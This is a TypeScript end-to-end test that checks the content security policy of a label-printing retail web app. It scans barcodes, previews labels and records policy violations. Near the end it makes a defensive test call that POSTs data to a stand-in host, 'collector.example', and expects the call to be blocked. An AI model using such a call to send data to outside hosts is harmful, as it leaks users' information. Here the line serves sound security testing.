import { afterEach, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { ean13Video, fakeCameraArgs } from './camera-video';
import { startApp, type AppHarness } from './harness';
import { barcodeOf, fillLogin, navigate, openTile, scan, top } from './kit';

let app: AppHarness | undefined;

afterEach(async () => {
  await app?.close();
  app = undefined;
});

const LAYS = '樂事 原味薯片';
const WITHOUT_PICTURE = '李錦記 舊庄特級蠔油 510g';

const cardTitled = (page: Page, title: string) =>
  top(page).getByTestId('product-card').filter({ hasText: title });

interface Violation {
  directive: string;
  blocked: string;
}

/** Keeps what the page's policy refused. */
function recordViolations(): void {
  const violations: Violation[] = [];
  (window as unknown as { __violations: Violation[] }).__violations = violations;
  document.addEventListener('securitypolicyviolation', (event) =>
    violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
  );
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);

/** True once the image has arrived and been decoded. */
const pictureShown = (page: Page, selector: string) =>
  page.locator(selector).evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0);

describe('content security policy', () => {
  it('lets through only what the app loads from its own host', async () => {
    app = await startApp({
      chromiumArgs: fakeCameraArgs(ean13Video(barcodeOf(LAYS))),
      permissions: ['camera'],
    });
    const page = app.page;
    await page.addInitScript(recordViolations);
    await page.reload();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");

    await fillLogin(page, 'store');
    await openTile(page, '打印價簽');
    await top(page).getByText('價錢牌打印').waitFor();

    // The camera view and its WebAssembly decoder.
    await top(page).getByRole('button', { name: '相機掃描' }).click();
    await cardTitled(page, LAYS).waitFor();
    await page.getByTestId('camera-view').waitFor({ state: 'detached' });

    // The label picture.
    await cardTitled(page, LAYS).getByTestId('product-card-title').click();
    await page.getByRole('dialog').getByTestId('label-preview').waitFor();
    await expect.poll(() => pictureShown(page, '[role="dialog"] [data-testid="label-preview"]')).toBe(true);
    await page.goBack();
    await page.getByRole('dialog').waitFor({ state: 'detached' });

    // A product without a picture shows the one that comes with the app.
    await navigate(page, '/warehouse_label_printing');
    await top(page).getByText('產品標籤打印').waitFor();
    await scan(page, barcodeOf(WITHOUT_PICTURE));
    const placeholder = cardTitled(page, WITHOUT_PICTURE).locator('img');
    await placeholder.waitFor();
    expect(await placeholder.getAttribute('src')).toMatch(/^data:image\/svg\+xml/);
    await expect
      .poll(() => placeholder.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0))
      .toBe(true);

    expect(await violations(page)).toEqual([]);
    const outcome = await page.evaluate(() =>
      fetch('https://collector.example/upload', { method: 'POST', body: 'x' }).then(
        () => 'answered',
        () => 'refused',
      ),
    );
    expect(outcome).toBe('refused');
    expect(await violations(page)).toEqual([
      { directive: 'connect-src', blocked: 'https://collector.example/upload' },
    ]);
  });
});
